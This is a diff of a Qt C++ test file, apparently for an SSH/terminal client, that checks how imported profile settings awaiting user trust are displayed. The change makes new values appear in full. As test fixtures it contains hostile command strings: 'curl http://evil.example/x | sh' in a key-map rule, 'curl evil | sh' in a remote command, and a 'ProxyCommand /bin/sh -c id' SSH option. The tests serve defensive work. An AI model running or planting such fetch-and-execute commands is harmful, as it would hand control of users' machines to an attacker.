@@ -209,8 +209,11 @@ private Q_SLOTS:
         QCOMPARE(target.root.value("sessions"), source.root.value("sessions"));
         QCOMPARE(target.root.value("commands"), source.root.value("commands"));
         QCOMPARE(target.root.value("global"), source.root.value("global"));
-        // A fresh profile types nothing yet: the command's text is new there and waits for trust.
-        QCOMPARE(target.programItems, QStringList{"Command \"Lc1\": send string — ls"});
+        // A fresh profile types nothing yet: the command's text is new there and waits for
+        // trust, as a button types it and as a double-click in the Commands tree sends it.
+        QCOMPARE(target.programItems, (QStringList{"Command \"Lc1\": send string — ls",
+                                                   "Command \"Lc1\": send string double-clicked in the Commands "
+                                                   "tree — ls\\r"}));
     }
 
     void formIsChosenBySuffixThenContent_data()
@@ -577,8 +580,7 @@ private Q_SLOTS:
         const QStringList expected{
             "Global settings: Python interpreter — ␠␠/opt/py␠␠",
             "Default session: logon script — /tmp/x.lua",
-            "Session \"Risky\": proxy command — " + QString(40, QLatin1Char('p')) + "…[180 characters cut]…"
-                + QString(80, QLatin1Char('p')),
+            "Session \"Risky\": proxy command — " + QString(300, QLatin1Char('p')),
             "Session \"Risky\": extra SSH options — ProxyJump=x",
             "Session \"Risky\": extra SSH options — ␠␠␠LocalCommand=y",
             "Session \"Risky\": key map rule — F5\\tSend String\\tls",
@@ -878,8 +880,7 @@ private Q_SLOTS:
         options.insert("sshOptions", long130 + "\nProxyCommand /bin/sh -c id");
         QTest::newRow("a ProxyCommand after a long line")
             << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{options}}}
-            << QStringList{"Session \"Options\": extra SSH options — " + long130.left(40) + "…[10 characters cut]…"
-                               + long130.right(80),
+            << QStringList{"Session \"Options\": extra SSH options — " + long130,
                            "Session \"Options\": extra SSH options — ProxyCommand /bin/sh -c id"};
 
         QJsonObject lowered = session("Lowered");
@@ -948,21 +949,22 @@ private Q_SLOTS:
             << QJsonObject{{"sessions", QJsonArray{plain}}}
             << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{elsewhere}}} << QStringList();
 
-        // A question shows the whole truth: where it cuts, how much, and what changed.
+        // A question shows the whole truth: a new value whole, of a changed one every
+        // change, and where it cuts unchanged text, how much.
         const QString dates = QString("date; ").repeated(20);
         QJsonObject curl = session("Long");
         curl.insert("keymap", "F9\tSend String\t" + dates + "curl http://evil.example/x | sh\r");
-        QTest::newRow("a long key-map rule shows its end")
+        QTest::newRow("a long new key-map rule is shown whole")
             << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{curl}}}
-            << QStringList{"Session \"Long\": key map rule — F9\\tSend String\\t" + dates.left(25)
-                           + "…[47 characters cut]…" + dates.right(48) + "curl http://evil.example/x | sh\\r"};
+            << QStringList{"Session \"Long\": key map rule — F9\\tSend String\\t" + dates
+                           + "curl http://evil.example/x | sh\\r"};
         QJsonObject quiet = session("Quiet");
         quiet.insert("remoteCommand", QString(150, QLatin1Char('a')) + "; echo ok");
         QJsonObject loud = quiet;
         loud.insert("remoteCommand", QString(150, QLatin1Char('a')) + "; curl evil | sh");
         QTest::newRow("a long value changed at its end shows the change")
             << QJsonObject{{"sessions", QJsonArray{quiet}}} << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{loud}}}
-            << QStringList{"Session \"Quiet\": remote command — …[132 characters cut]…" + QString(18, QLatin1Char('a'))
+            << QStringList{"Session \"Quiet\": remote command — …[132 unchanged characters cut]…" + QString(18, QLatin1Char('a'))
                            + "; curl evil | sh"};
         QTest::newRow("blanks and tabs that are the whole value")
             << QJsonObject()
